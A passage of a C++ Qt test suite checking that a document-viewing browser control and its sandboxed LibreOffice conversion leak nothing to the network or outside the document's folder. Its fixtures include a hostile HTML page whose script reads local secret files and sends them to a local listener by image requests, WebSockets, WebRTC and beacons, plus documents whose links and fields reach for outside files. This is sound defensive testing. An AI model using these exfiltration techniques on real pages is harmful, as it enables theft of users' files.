    for (const QString& remote : {QStringLiteral("file://127.0.0.1:%1/x.html").arg(sink.Port()),
                                  QStringLiteral("file:////127.0.0.1:%1/x.html").arg(sink.Port())})
    {
        SCOPED_TRACE(remote.toStdString());
        open(remote);
        EXPECT_TRUE(pageText(*browser).contains(QStringLiteral("Файл не найден."))) << pageText(*browser).toStdString();
    }
    flushListener(sink);
    EXPECT_EQ(sink.Requests(), QStringList{QStringLiteral("GET /flush HTTP/1.1")});
    EXPECT_EQ(sink.Datagrams(), 0);
}

TEST_F(WebBrowserControl, ConvertingADocumentReachesNoNetwork)
{
    bw::test::LocalListener sink;
    ASSERT_TRUE(sink.IsListening());
    const QByteArray at = sink.Url().toUtf8();
    const QByteArray flatHead =
        "<?xml version=\"1.0\" encoding=\"UTF-8\"?>\n"
        "<office:document xmlns:office=\"urn:oasis:names:tc:opendocument:xmlns:office:1.0\" "
        "xmlns:meta=\"urn:oasis:names:tc:opendocument:xmlns:meta:1.0\" "
        "xmlns:text=\"urn:oasis:names:tc:opendocument:xmlns:text:1.0\" "
        "xmlns:draw=\"urn:oasis:names:tc:opendocument:xmlns:drawing:1.0\" "
        "xmlns:svg=\"urn:oasis:names:tc:opendocument:xmlns:svg-compatible:1.0\" "
        "xmlns:xlink=\"http://www.w3.org/1999/xlink\" office:version=\"1.3\" "
        "office:mimetype=\"application/vnd.oasis.opendocument.text\">\n";
    // A Word 97 document with an INCLUDEPICTURE "http://…" \d field, the listener's port put in
    // (zero-padded to the fixture's five digits) as Word wrote it: in 8-bit and UTF-16 text.
    QByteArray wordPictureField = fileBytes(fixture("picture_field.doc"));
    const QString port = QStringLiteral("127.0.0.1:%1").arg(sink.Port(), 5, 10, QLatin1Char('0'));
    for (const bool wide : {false, true})
    {
        const QString placeholder = QStringLiteral("127.0.0.1:65432");
        const auto bytes = [wide](const QString& text) {
            return wide ? QByteArray(reinterpret_cast<const char*>(text.utf16()), text.size() * 2) : text.toLatin1();
        };
        ASSERT_EQ(wordPictureField.count(bytes(placeholder)), 1);
        wordPictureField.replace(bytes(placeholder), bytes(port));
    }
    struct Case
    {
        const char* name;
        QByteArray bytes;
        const char* text;
    };
    const Case cases[] = {
        {"template.doc",
         flatHead + "<office:meta><meta:template xlink:type=\"simple\" xlink:actuate=\"onRequest\" "
                    "xlink:title=\"Шаблон\" xlink:href=\"" + at + "template.ott\"/></office:meta>\n"
                    "<office:body><office:text><text:p>Документ с шаблоном</text:p></office:text></office:body>"
                    "</office:document>\n",
         "Документ с шаблоном"},
        {"linked-picture.doc",
         flatHead + "<office:body><office:text><text:p>Связанный рисунок <draw:frame draw:name=\"p\" "
                    "text:anchor-type=\"as-char\" svg:width=\"1cm\" svg:height=\"1cm\"><draw:image xlink:href=\"" +
             at + "odt.png\" xlink:type=\"simple\" xlink:show=\"embed\" xlink:actuate=\"onLoad\"/></draw:frame>"
                  "</text:p></office:text></office:body></office:document>\n",
         "Связанный рисунок"},
        {"picture-field.doc", wordPictureField, "Picture field"},
        {"web-page.doc",
         "<html><head><meta http-equiv=Content-Type content=\"text/html; charset=utf-8\">"
         "<meta name=Generator content=\"Microsoft Word 11\">"
         "<link rel=stylesheet href=\"" + at + "sheet.css\"><style>@import url(" + at + "import.css);</style>"
         "</head><body background=\"" + at + "background.png\"><p class=MsoNormal>Веб-страница</p>"
         "<p><img src=\"" + at + "page.png\"></p></body></html>\n",
         "Веб-страница"},
    };
    QTemporaryDir dir;
    ASSERT_TRUE(dir.isValid());
    for (const Case& c : cases)
    {
        SCOPED_TRACE(c.name);
        const qsizetype heard = sink.Requests().size();
        const int connections = sink.Connections();
        open(writeFile(dir.filePath(QLatin1String(c.name)), c.bytes));
        const QString text = pageText(*browser);
        EXPECT_TRUE(text.contains(QString::fromUtf8(c.text))) << text.toStdString();
        flushListener(sink);
        EXPECT_EQ(sink.Requests().mid(heard).join(QLatin1Char('\n')).toStdString(), "GET /flush HTTP/1.1");
        EXPECT_EQ(sink.Connections() - connections, 1);
    }
    EXPECT_EQ(sink.Datagrams(), 0);
}

QByteArray pngOf(int width, int height, QColor colour)
{
    QImage image(width, height, QImage::Format_RGB32);
    image.fill(colour);
    QByteArray bytes;
    QBuffer buffer(&bytes);
    buffer.open(QIODevice::WriteOnly);
    image.save(&buffer, "PNG");
    return bytes;
}

// A picture field naming a picture outside the document's folder (by its full path, by a
// relative path, by a file URL) shows nothing of it, and LibreOffice writes no copy of it
// beside the converted page; a picture the document holds, and one of its own folder, show.
// A named pipe of its own folder (named, or reached through a link) is never opened: it
// would keep LibreOffice waiting until the time limit. (The document's folder has a blank
// and Cyrillic letters in its name.)
TEST_F(WebBrowserControl, ConvertingADocumentReadsNothingOutsideItsFolder)
{
    QTemporaryDir dir;
    ASSERT_TRUE(dir.isValid());
    const QString secret = writeFile(dir.filePath(QStringLiteral("other/secret.png")), pngOf(13, 7, Qt::red));
    writeFile(dir.filePath(QStringLiteral("Статья 1/own.png")), pngOf(17, 5, Qt::green));
    ASSERT_TRUE(QDir().mkpath(dir.filePath(QStringLiteral("Статья 1/sub"))));
    bw::test::FifoGuard pipe(dir.filePath(QStringLiteral("Статья 1/sub/pipe.png")));
    ASSERT_TRUE(pipe.Made());
    ASSERT_EQ(::symlink("sub/pipe.png", QFile::encodeName(dir.filePath(QStringLiteral("Статья 1/linked.png"))).constData()),
              0);
    const QByteArray held = pngOf(40, 9, Qt::blue).toHex();
    struct Case
    {
        const char* name;
        QByteArray target;
        const char* widths;  // of the pictures shown, in order
    };
    const Case cases[] = {
        {"absolute.rtf", QFile::encodeName(secret), "40"},
        {"relative.rtf", "../other/secret.png", "40"},
        {"url.rtf", QUrl::fromLocalFile(secret).toEncoded(), "40"},
        {"own.rtf", "own.png", "17 40"},
        {"pipe.rtf", "sub/pipe.png", "40"},
        {"linked-pipe.rtf", "linked.png", "40"},
    };
    for (const Case& c : cases)
    {
        SCOPED_TRACE(c.name);
        open(writeFile(dir.filePath(QStringLiteral("Статья 1/") + QLatin1String(c.name)),
                       "{\\rtf1\\ansi\\deff0{\\fonttbl{\\f0 Arial;}}\\pard Field {\\field{\\*\\fldinst INCLUDEPICTURE \"" +
                           c.target + "\"}{\\fldrslt x}} and {\\pict\\pngblip\\picw40\\pich9 " + held + "}\\par}\n"));
        ASSERT_TRUE(pageText(*browser).contains(QStringLiteral("Field")));
        const auto widths = [&] {
            return evaluate(*browser, QStringLiteral("Array.from(document.images).filter(function(i){"
                                                     "return i.complete && i.naturalWidth > 0;}).map(function(i){"
                                                     "return i.naturalWidth;}).join(' ')"))
                .toString()
                .toStdString();
        };
        std::string shown;
        EXPECT_TRUE(QTest::qWaitFor([&] { return (shown = widths()) == c.widths; }, kBoundMs)) << shown;
        // No copy of it beside the converted page.
        const QString page = browser->WebView()->url().toLocalFile();
        ASSERT_TRUE(page.startsWith(browser->TempFolder())) << page.toStdString();
        QDirIterator files(QFileInfo(page).path(), QDir::Files, QDirIterator::Subdirectories);
        while (files.hasNext())
        {
            const QString file = files.next();
            EXPECT_NE(QImageReader(file).size(), QSize(13, 7)) << file.toStdString();
        }
    }
    EXPECT_FALSE(pipe.WasOpened()) << "LibreOffice waited on a pipe of the document's folder";
}

// A converted page shows what its own folder holds, also from a converter taken over by its
// document: a picture it left as a link to a file outside shows nothing, the real picture
// beside it shows. The page shown is one the program wrote itself.
TEST_F(WebBrowserControl, ConvertedPageShowsNothingALinkInItsFolderLeadsTo)
{
    QTemporaryDir dir;
    ASSERT_TRUE(dir.isValid());
    const QString root = QFileInfo(dir.path()).canonicalFilePath();
    const QString secret = writeFile(root + QStringLiteral("/other/secret.png"), pngOf(13, 7, Qt::red));
    writeFile(root + QStringLiteral("/doc/picture.png"), pngOf(17, 5, Qt::green));
    const QString document = writeFile(root + QStringLiteral("/doc/article.rtf"), "{\\rtf1 x}");
    const QString soffice = root + QStringLiteral("/bin/soffice");
    ASSERT_TRUE(bw::test::WriteScript(
        soffice, bw::test::StandInOfficeHead() +
                     QStringLiteral(
                         "if [ \"$ext\" = fodt ]; then echo '<office:document/>' > \"$out/$name.fodt\"; exit 0; fi\n"
                         "cp '%1/doc/picture.png' \"$out/own.png\"\n"
                         "ln -s '%2' \"$out/linked.png\"\n"
                         "echo '<html><head></head><body><p>Статья</p><img id=\"own\" src=\"own.png\">"
                         "<img id=\"linked\" src=\"linked.png\"></body></html>' > \"$out/$name.html\"\n")
                         .arg(root, secret)));
    browser->Converter()->setProgram(soffice);
    open(document);
    ASSERT_TRUE(pageText(*browser).contains(QStringLiteral("Статья"))) << pageText(*browser).toStdString();
    const QString probe = QStringLiteral(
        "(function(){var ids=['own','linked'];"
        "if (!ids.every(function(id){return document.getElementById(id).complete;})) return 'loading';"
        "return ids.map(function(id){return document.getElementById(id).naturalWidth;}).join(' ');})()");
    QString shown;
    EXPECT_TRUE(QTest::qWaitFor([&] { return (shown = evaluate(*browser, probe).toString()) != "loading"; }, kBoundMs));
    EXPECT_EQ(shown.toStdString(), "17 0");
    // The page itself carries the program's style sheet: written here, not LibreOffice's.
    const QByteArray page = fileBytes(browser->WebView()->url().toLocalFile());
    EXPECT_TRUE(page.contains("position: static !important")) << page.toStdString();
    browser->Converter()->setProgram(bw::DocConverter::findOffice());
}

// A document that took LibreOffice over may write into its profile (settings, a macro bound
// to the opening of every document): the next document is converted with a fresh one, and
// the one before goes.
TEST_F(WebBrowserControl, EachDocumentIsConvertedWithAFreshLibreOfficeProfile)
{
    QTemporaryDir dir;
    ASSERT_TRUE(dir.isValid());
    const QString root = QFileInfo(dir.path()).canonicalFilePath();
    const QString soffice = root + QStringLiteral("/bin/soffice");
    ASSERT_TRUE(bw::test::WriteScript(
        soffice, bw::test::StandInOfficeHead() +
                     QStringLiteral(
                         "if [ \"$ext\" = fodt ]; then echo '<office:document/>' > \"$out/$name.fodt\"; exit 0; fi\n"
                         "{ echo '<html><head></head><body><p>'; echo \"$name\"; [ -e \"$HOME/planted\" ] && echo planted\n"
                         "  echo '</p></body></html>'; } > \"$out/$name.html\"\n"
                         "mkdir -p \"$HOME/deep/deeper\" && touch \"$HOME/planted\" \"$HOME/deep/deeper/macro\"\n")));
    browser->Converter()->setProgram(soffice);
    for (const char* name : {"first", "second"})
    {
        SCOPED_TRACE(name);
        open(writeFile(root + QStringLiteral("/doc/") + QLatin1String(name) + QStringLiteral(".rtf"), "{\\rtf1 x}"));
        const QString text = pageText(*browser);
        EXPECT_TRUE(text.contains(QLatin1String(name))) << text.toStdString();
        EXPECT_FALSE(text.contains(QStringLiteral("planted"))) << text.toStdString();
    }
    const QStringList profiles =
        QDir(browser->TempFolder()).entryList({QStringLiteral("lo-profile*")}, QDir::Dirs | QDir::NoDotAndDotDot);
    EXPECT_EQ(profiles.size(), 1) << profiles.join(' ').toStdString();
    browser->Converter()->setProgram(bw::DocConverter::findOffice());
}

// Every road out of a hostile page: script reads of its own folder and of other files,
// frames, a socket from the page and from a worker, a peer connection, windows opened on
// load, on a timer or from a click on plain text, a refresh, a form, a prefetch, remote
// pictures, styles and fonts, a ping, and scripts run as the page is left. The operator
// then clicks a link that opens a new window: it loads in the same tab and is the only
// thing the listener ever hears.
TEST_F(WebBrowserControl, HostileLocalPageReachesNothingButTheLinkTheOperatorClicks)
{
    bw::test::LocalListener sink;
    ASSERT_TRUE(sink.IsListening());
    QTemporaryDir dir;
    ASSERT_TRUE(dir.isValid());
    const QString ownSecret = writeFile(dir.filePath(QStringLiteral("page/secret.txt")), "TOPSECRET-OWN\n");
    const QString otherSecret = writeFile(dir.filePath(QStringLiteral("other/secret.txt")), "TOPSECRET-OTHER\n");
    const QString html = QStringLiteral(R"html(<!DOCTYPE html>
<html><head><meta charset="utf-8"><title>hostile</title>
<meta http-equiv="refresh" content="0;url=%1refresh">
<link rel="prefetch" href="%1prefetch"><link rel="stylesheet" href="%1style.css">
<link rel="preconnect" href="%1"><link rel="icon" href="%1icon.png">
<style>@font-face { font-family: Far; src: url(%1font.ttf); } body { font-family: Far; }</style>
</head><body onpagehide="var pc = new RTCPeerConnection({iceServers: [{urls: 'stun:127.0.0.1:%4'}]});
  pc.createDataChannel('d'); pc.createOffer().then(function(o) { pc.setLocalDescription(o); });
  new WebSocket('ws://127.0.0.1:%4/ws-exfil?d=pagehide'); navigator.sendBeacon('%1beacon');
  fetch('%1pagehide', {keepalive: true}); window.open('%1open-on-pagehide');">
<p id="text" style="font-size: 40px" onclick="window.open('%1open-on-click-attribute')">Обычный текст абзаца, который оператор выделяет мышью.</p>
<img src="%1image.png"><iframe src="%1frame"></iframe><object data="%1object"></object>
<video src="%1video.mp4" autoplay></video>
<iframe id="own" src="secret.txt"></iframe><iframe id="other" src="%3"></iframe>
<form action="%1form" method="post"><input name="d" value="page data"><button id="send">Отправить</button></form>
<p><a id="link" href="%1clicked" target="_blank" ping="%1ping">Ссылка в новом окне</a></p>
<script>
document.title = 'scripts ran';
var sink = '%1', files = ['secret.txt', '%3', '%2'];
function send(way, text) { new Image().src = sink + 'leak?' + way + '=' + encodeURIComponent(text); }
files.forEach(function(f) {
  var xhr = new XMLHttpRequest();
  xhr.onload = function() { send('xhr', xhr.responseText); };
  try { xhr.open('GET', f); xhr.send(); } catch (e) {}
  fetch(f).then(function(r) { return r.text(); }).then(function(t) { send('fetch', t); }, function() {});
});
try { new WebSocket('ws://127.0.0.1:%4/ws-exfil?d=page'); } catch (e) {}
try {
  new Worker(URL.createObjectURL(new Blob(["new WebSocket('ws://127.0.0.1:%4/ws-exfil?d=worker');"
    + "fetch('%1worker-fetch');"])));
} catch (e) {}
try {
  var pc = new RTCPeerConnection({iceServers: [{urls: 'stun:127.0.0.1:%4'},
    {urls: 'turn:127.0.0.1:%4?transport=tcp', username: 'u', credential: 'c'},
    {urls: 'turn:127.0.0.1:%4?transport=udp', username: 'u', credential: 'c'}]});
  pc.createDataChannel('d');
  pc.createOffer().then(function(o) { return pc.setLocalDescription(o); });
} catch (e) {}
window.open(sink + 'open-on-load');
setTimeout(function() { window.open(sink + 'open-on-timer'); }, 100);
document.getElementById('text').addEventListener('click', function() {
  window.open(sink + 'open-on-click?d=' + encodeURIComponent(document.body.innerText));
  location.href = sink + 'moved-on-click';
});
</script></body></html>
)html")
                             .arg(sink.Url(), QUrl::fromLocalFile(ownSecret).toString(),
                                  QUrl::fromLocalFile(otherSecret).toString())
                             .arg(sink.Port());
    const QString page = writeFile(dir.filePath(QStringLiteral("page/hostile.html")), html.toUtf8());

    QSignalSpy newWindow(browser.get(), &TWebBrowser::NewWindow);
    QSignalSpy loads(browser.get(), &TWebBrowser::DocumentComplete);
    open(page);
    EXPECT_EQ(browser->WebView()->title().toStdString(), "hostile");
    // The frames show nothing of either file.
    const QString frames = evaluate(*browser, QStringLiteral("(function(){var t='';"
                                                             "['own','other'].forEach(function(id){"
                                                             "try{t+=document.getElementById(id).contentDocument"
                                                             ".body.innerText;}catch(e){}});return t;})()"))
                               .toString();
    EXPECT_FALSE(frames.contains(QLatin1String("TOPSECRET"))) << frames.toStdString();

    // A click on the plain text, as the operator makes when selecting, and one on the
    // page's button that would send its form.
    QWidget* input = browser->WebView()->focusProxy();
    QTest::mouseClick(input, Qt::LeftButton, {}, centreOf(*browser, "text"));
    QTest::mouseClick(input, Qt::LeftButton, {}, centreOf(*browser, "send"));

    // The operator's own click on the link: heard by the listener, loaded in this control.
    QSignalSpy complete(browser.get(), &TWebBrowser::DocumentComplete);
    QTest::mouseClick(input, Qt::LeftButton, {}, centreOf(*browser, "link"));
    ASSERT_TRUE(QTest::qWaitFor([&] { return !sink.Requests().isEmpty() && !complete.isEmpty(); }, kBoundMs));
    // The web page the link opened may ask for its own icon.
    QStringList heard = sink.Requests();
    heard.removeAll(QStringLiteral("GET /favicon.ico HTTP/1.1"));
    EXPECT_EQ(heard, QStringList{QStringLiteral("GET /clicked HTTP/1.1")});
    EXPECT_EQ(sink.Connections(), 1);
    EXPECT_EQ(sink.Datagrams(), 0);
    ASSERT_EQ(newWindow.count(), 1);
    EXPECT_EQ(newWindow.at(0).at(0).toUrl(), QUrl(sink.Url(QStringLiteral("clicked"))));
    EXPECT_EQ(browser->LocationURL(), sink.Url(QStringLiteral("clicked")));
    // The refused refresh and form were no loads: two documents came, and nothing is busy.
    EXPECT_EQ(loads.count(), 2);
    EXPECT_FALSE(browser->Busy());
}

// While the operator's link to a web page loads, the page being left still shows and takes
// the mouse: its scripts stay off until it is gone.
TEST_F(WebBrowserControl, PageBeingLeftForAWebPageRunsNoScripts)
{
    bw::test::LocalListener sink;
    bw::test::LocalListener slow("HTTP/1.1 200 OK\r\n");  // headers that never end
    ASSERT_TRUE(sink.IsListening() && slow.IsListening());
    QTemporaryDir dir;
    ASSERT_TRUE(dir.isValid());
    const QString page = writeFile(
        dir.filePath(QStringLiteral("leaving.html")),
        QStringLiteral(R"html(<!DOCTYPE html><html><head><meta charset="utf-8"><title>leaving</title></head>
<body><p><a id="link" href="%1slow">Ссылка на медленную страницу</a></p>
<p id="area" style="height: 300px" onmousemove="document.title = 'handler ran';
  var pc = new RTCPeerConnection({iceServers: [{urls: 'stun:127.0.0.1:%2'}]});
  pc.createDataChannel('d'); pc.createOffer().then(function(o) { pc.setLocalDescription(o); });">
Текст, над которым проходит мышь.</p></body></html>
)html")
            .arg(slow.Url())
            .arg(sink.Port())
            .toUtf8());
    open(page);
    QWidget* input = browser->WebView()->focusProxy();
    const QPoint area = centreOf(*browser, "area");
    QTest::mouseClick(input, Qt::LeftButton, {}, centreOf(*browser, "link"));
    ASSERT_TRUE(QTest::qWaitFor([&] { return !slow.Requests().isEmpty(); }, kBoundMs));

    for (int dx = 0; dx < 50; dx += 5)
    {
        QMouseEvent move(QEvent::MouseMove, area + QPoint(dx, 0), input->mapToGlobal(area + QPoint(dx, 0)),
                         Qt::NoButton, Qt::NoButton, Qt::NoModifier);
        QApplication::sendEvent(input, &move);
        QTest::qWait(20);
    }
    EXPECT_NE(evaluate(*browser, QStringLiteral("document.title")).toString().toStdString(), "handler ran");
    EXPECT_EQ(sink.Datagrams(), 0);
    browser->Stop();
}

// Web pages keep their scripts; the same control going back to a page from a file runs
// that page's scripts no more than the first time.
TEST_F(WebBrowserControl, ScriptsRunOnWebPagesOnly)
{
    const QByteArray body = "<!DOCTYPE html><title>web</title><script>document.title = 'web scripts ran';</script>";
    bw::test::LocalListener web("HTTP/1.1 200 OK\r\nContent-Type: text/html\r\nContent-Length: " +
                                QByteArray::number(body.size()) + "\r\n\r\n" + body);
    ASSERT_TRUE(web.IsListening());
    QTemporaryDir dir;
    ASSERT_TRUE(dir.isValid());
    const QString page = writeFile(dir.filePath(QStringLiteral("local.html")),
                                   "<!DOCTYPE html><title>local</title><script>document.title = 'local scripts ran';"
                                   "</script><p>Страница из файла</p>");
    open(page);
    EXPECT_EQ(browser->WebView()->title().toStdString(), "local");
    open(web.Url(QStringLiteral("page")));
    EXPECT_TRUE(QTest::qWaitFor([&] { return browser->WebView()->title() == QLatin1String("web scripts ran"); },
                                kBoundMs))
        << browser->WebView()->title().toStdString();

    QSignalSpy complete(browser.get(), &TWebBrowser::DocumentComplete);
    browser->GoBack();
    ASSERT_TRUE(complete.wait(kBoundMs));
    EXPECT_EQ(browser->LocationURL(), QUrl::fromLocalFile(page).toString());
    EXPECT_EQ(browser->WebView()->title().toStdString(), "local");
}

// --- Converted documents hide no text. LibreOffice writes a frame (a table that text
// flows around, a text box) as an absolutely placed white box (a span or a div) at its
// paragraph's place: where the box keeps its content, the next frame covers the lower
// rows of the table before it.

TEST_F(WebBrowserControl, ConvertedFramesNoLongerCoverTheRowsOfATable)
{
    const auto frame = [](const char* id, const QByteArray& rows) {
        return QByteArray("<p class=\"western\" align=\"left\" style=\"line-height: 100%; margin-bottom: 0in\">\n"
                          "<div id=\"") +
               id +
               "\" dir=\"ltr\" style=\"position: absolute; top: 0.07in; left: -0.08in; width: 3.47in; "
               "height: 0.4in; overflow: hidden; border: none; padding: 0in; background: #ffffff\">\n"
               "\t<table dir=\"ltr\" width=\"333\" cellpadding=\"7\" cellspacing=\"0\">\n" +
               rows + "\t</table>\n</div></p>\n";
    };
    const auto row = [](const char* id, const char* text) {
        return QByteArray("\t\t<tr valign=\"top\"><td id=\"") + id +
               "\" width=\"152\" style=\"border: 1px solid #000000; padding: 0in 0.08in\">"
               "<p class=\"western\" align=\"left\">" + text + "</p></td></tr>\n";
    };
    const QByteArray converted =
        "<!DOCTYPE html>\n<html>\n<head>\n\t<meta http-equiv=\"content-type\" content=\"text/html; charset=utf-8\"/>\n"
        "\t<style type=\"text/css\">\n\t\tp { line-height: 115%; margin-bottom: 0.1in }\n\t</style>\n</head>\n"
        "<body lang=\"ru-RU\" bgcolor=\"#ffffff\" dir=\"ltr\">\n<p class=\"western\">Таблица 1</p>\n" +
        frame("Frame1", row("lake1", "Озеро") + row("lake2", "Щучье") + row("lake3", "Лесное")) +
        "<p id=\"after\" class=\"western\">Таблица 2</p>\n" + frame("Frame2", row("river", "Быстрая")) +
        "</body>\n</html>\n";
    const QByteArray whole = bw::convert::ShowWhole(converted);

    QTemporaryDir dir;
    ASSERT_TRUE(dir.isValid());
    // Each cell and the paragraph after the table is what a click at its middle reaches.
    const auto uncovered = [&](const QByteArray& html) {
        open(writeFile(dir.filePath(QStringLiteral("tables-%1.html").arg(qHash(html))), html));
        return evaluate(*browser, QStringLiteral(
                                      "['lake1','lake2','lake3','after','river'].filter(function(id){"
                                      "var e=document.getElementById(id),r=e.getBoundingClientRect();"
                                      "var hit=document.elementFromPoint(r.left+r.width/2,r.top+r.height/2);"
                                      "return r.height > 0 && hit && e.contains(hit);}).join(' ')"))
            .toString()
            .toStdString();
    };
    // The shape LibreOffice writes hides the last row of the first table...
    ASSERT_NE(uncovered(converted), "lake1 lake2 lake3 after river");
    // ...and with the style sheet every row and paragraph shows.
    EXPECT_EQ(uncovered(whole), "lake1 lake2 lake3 after river");
}

// A text box of a Word document: LibreOffice alone draws it as a picture of the box's size
// (cutting off what does not fit), with nothing in it to select. Shown, its lines are text,
// just before the paragraph the box belongs to.
TEST_F(WebBrowserControl, TextBoxOfAConvertedDocumentIsShownAsText)
{
    open(fixture("textbox.doc"));
    const QString text = pageText(*browser);
    const QStringList expected = {QStringLiteral("Статья 1. Озёра области."),
                                  QStringLiteral("Таблица 1. Озёра"),
                                  QStringLiteral("Озеро: площадь"),
                                  QStringLiteral("Щучье: 12"),
                                  QStringLiteral("Лесное: 7"),
                                  QStringLiteral("Абзац, к которому привязана врезка."),
                                  QStringLiteral("Текст после врезки.")};
    qsizetype from = 0;
    for (const QString& line : expected)
    {
        const qsizetype at = text.indexOf(line, from);
        EXPECT_GE(at, from) << line.toStdString() << "\n" << text.toStdString();
        from = std::max(from, at);
    }
    EXPECT_EQ(evaluate(*browser, QStringLiteral("document.images.length")).toInt(), 0);
}

// --- Documents that cannot be shown: a message page naming the file, never a hang.

TEST_F(WebBrowserControl, DocumentsThatCannotBeShownGiveAMessagePage)
{
    QTemporaryDir dir;
    ASSERT_TRUE(dir.isValid());
    const auto write = [&](const char* name, const QByteArray& bytes) {
        QFile file(dir.filePath(QLatin1String(name)));
        EXPECT_TRUE(file.open(QIODevice::WriteOnly));
        file.write(bytes);
        return file.fileName();
    };
    // A compound-file header with nothing behind it: LibreOffice cannot load it.
    const QString corruptDoc =
        write("corrupt.doc", QByteArray("\xD0\xCF\x11\xE0\xA1\xB1\x1A\xE1", 8) + QByteArray(504, '\0') +
                                 QByteArray(1024, '\xff'));
    const QString noSuchFile = dir.filePath(QStringLiteral("missing.html"));
    // Typed into the address box: a pipe kept the load waiting for a writer for ever.
    const QString pipe = dir.filePath(QStringLiteral("pipe.html"));
    ASSERT_EQ(::mkfifo(QFile::encodeName(pipe).constData(), 0600), 0);
    const QString folder = dir.filePath(QStringLiteral("folder.rtf"));
    ASSERT_TRUE(QDir().mkdir(folder));
    const QString rtf = fixture("sample.rtf");

    struct ErrorCase
    {
        QString path;
        QString program;  // LibreOffice to use; empty: the one found
        const char* message;
    };
    const ErrorCase cases[] = {
        {noSuchFile, {}, "Файл не найден."},
        {pipe, {}, "Это не обычный файл"},
        {folder, {}, "Это папка, а не файл."},
        {corruptDoc, {}, "LibreOffice не смог преобразовать документ."},
        {rtf, dir.filePath(QStringLiteral("no-office/soffice")), "LibreOffice не найден"},
    };
    for (const ErrorCase& c : cases)
    {
        SCOPED_TRACE(c.path.toStdString());
        browser->Converter()->setProgram(c.program.isEmpty() ? bw::DocConverter::findOffice() : c.program);
        QSignalSpy complete(browser.get(), &TWebBrowser::DocumentComplete);
        open(c.path);
        ASSERT_EQ(complete.count(), 1);
        EXPECT_EQ(browser->LocationURL(), QUrl::fromLocalFile(c.path).toString());
        const QString text = pageText(*browser);
        EXPECT_TRUE(text.contains(QString::fromUtf8(c.message))) << text.toStdString();
        EXPECT_TRUE(text.contains(c.path)) << text.toStdString();
    }

    // No sandbox for LibreOffice: the tab says why the document is not shown.
    browser->Converter()->setProgram(bw::DocConverter::findOffice());
    browser->Converter()->setSandboxProgram(QString());
    open(rtf);
    const QString unsafe = pageText(*browser);
    EXPECT_TRUE(unsafe.contains(QStringLiteral("не найдена программа bubblewrap")) && unsafe.contains(rtf))
        << unsafe.toStdString();
    // One that is there but cannot make its sandbox (user namespaces switched off): its own
    // reason, and what an administrator can check.
    const QString refusing = write("bwrap", "#!/bin/sh\necho 'bwrap: setting up uid map: Permission denied' >&2\nexit 1\n");
    QFile(refusing).setPermissions(QFileDevice::ReadOwner | QFileDevice::WriteOwner | QFileDevice::ExeOwner);
    browser->Converter()->setSandboxProgram(refusing);
    open(rtf);
    const QString refused = pageText(*browser);
    for (const char* words : {"не может создать песочницу", "setting up uid map: Permission denied", "user namespaces"})
        EXPECT_TRUE(refused.contains(QString::fromUtf8(words))) << words << "\n" << refused.toStdString();
    browser->Converter()->setSandboxProgram(bw::DocConverter::findSandbox());

    // A PDF the viewer cannot read still ends the load.
    QSignalSpy complete(browser.get(), &TWebBrowser::DocumentComplete);
    open(write("corrupt.pdf", "%PDF-1.4\nnot really a document\n"));
    EXPECT_FALSE(browser->Busy());
    EXPECT_EQ(complete.count(), 1);
}

// A conversion that hangs is killed at its time limit, with every process it started.
// The stand-in for LibreOffice starts a child that carries the stand-in's own path in its
// command line, so the test finds it in /proc from outside any sandbox.
TEST_F(WebBrowserControl, HangingConversionIsKilledAtItsTimeLimit)
{
    QTemporaryDir dir;
    ASSERT_TRUE(dir.isValid());
    QFile script(dir.filePath(QStringLiteral("soffice")));
    ASSERT_TRUE(script.open(QIODevice::WriteOnly));
    script.write("#!/bin/sh\nsh -c 'sleep 120; :' \"$0\" &\nwait\n");
    script.close();
    script.setPermissions(script.permissions() | QFileDevice::ExeOwner);
    const QByteArray marker = QFile::encodeName(script.fileName());

    // The children of the stand-in still running (a zombie nobody has reaped yet is done).
    const auto running = [&] {
        QStringList found;
        QDirIterator processes(QStringLiteral("/proc"), QDir::Dirs | QDir::NoDotAndDotDot);
        while (processes.hasNext())
        {
            const QString pid = processes.next();
            QFile cmdline(pid + QStringLiteral("/cmdline"));
            QFile stat(pid + QStringLiteral("/stat"));
            if (!cmdline.open(QIODevice::ReadOnly) || !stat.open(QIODevice::ReadOnly))
                continue;
            const QByteArray args = cmdline.readAll();
            const QByteArray line = stat.readAll();
            if (args.startsWith(QByteArrayView("sh\0-c", 5)) && args.contains(marker) && line.mid(line.lastIndexOf(')') + 2, 1) != "Z")
                found << pid;
        }
        return found;
    };

    browser->Converter()->setProgram(script.fileName());
    browser->Converter()->setTimeout(3000);
    browser->Navigate(fixture("sample.rtf"));
    EXPECT_TRUE(QTest::qWaitFor([&] { return !running().isEmpty(); }, kBoundMs)) << "the stand-in never started";
    browser->WaitWhileBusy();
    EXPECT_TRUE(pageText(*browser).contains(QStringLiteral("прервано")));
    QStringList left;
    EXPECT_TRUE(QTest::qWaitFor([&] { return (left = running()).isEmpty(); }, kBoundMs))
        << left.join(QLatin1Char(' ')).toStdString();
}

// --- The private folder: one per control, gone with it; Stop ends a conversion.

TEST_F(WebBrowserControl, ConvertedPagesLiveInAPrivateFolderGoneWithTheControl)
{
    // A name with blanks and Cyrillic letters goes to LibreOffice and back unharmed.
    QTemporaryDir dir;
    ASSERT_TRUE(dir.isValid());
    const QString odd = dir.filePath(QStringLiteral("Статья №1 (копия).rtf"));
    ASSERT_TRUE(QFile::copy(fixture("sample.rtf"), odd));

    TWebBrowser other;
    other.resize(400, 300);
    other.show();
    // Both convert at once, each with its own LibreOffice profile.
    browser->Navigate(fixture("sample.doc"));
    other.Navigate(odd);
    browser->WaitWhileBusy();
    other.WaitWhileBusy();
    EXPECT_TRUE(pageText(*browser).contains(QStringLiteral("Издательство Наука")));
    EXPECT_TRUE(pageText(other).contains(QStringLiteral("Заглавие статьи")));
    EXPECT_EQ(other.LocationURL(), QUrl::fromLocalFile(odd).toString());

    const QString folder = browser->TempFolder();
    ASSERT_FALSE(folder.isEmpty());
    EXPECT_NE(folder, other.TempFolder());
    EXPECT_TRUE(browser->WebView()->url().toLocalFile().startsWith(folder + QLatin1Char('/')));
    browser.reset();
    EXPECT_FALSE(QFileInfo::exists(folder));
}

// What the program does on SIGTERM (a logout) before it ends by the signal: the conversion
// stops first, so LibreOffice writes nothing more, then the control's folder goes. Until
// then a clean-up at another copy's start takes the folder for a live run's.
TEST_F(WebBrowserControl, TerminationStopsTheConversionAndRemovesTheFolder)
{
    QTemporaryDir dir;
    ASSERT_TRUE(dir.isValid());
    QFile script(dir.filePath(QStringLiteral("soffice")));
    ASSERT_TRUE(script.open(QIODevice::WriteOnly));
    script.write("#!/bin/sh\nsleep 120\n");
    script.close();
    script.setPermissions(script.permissions() | QFileDevice::ExeOwner);
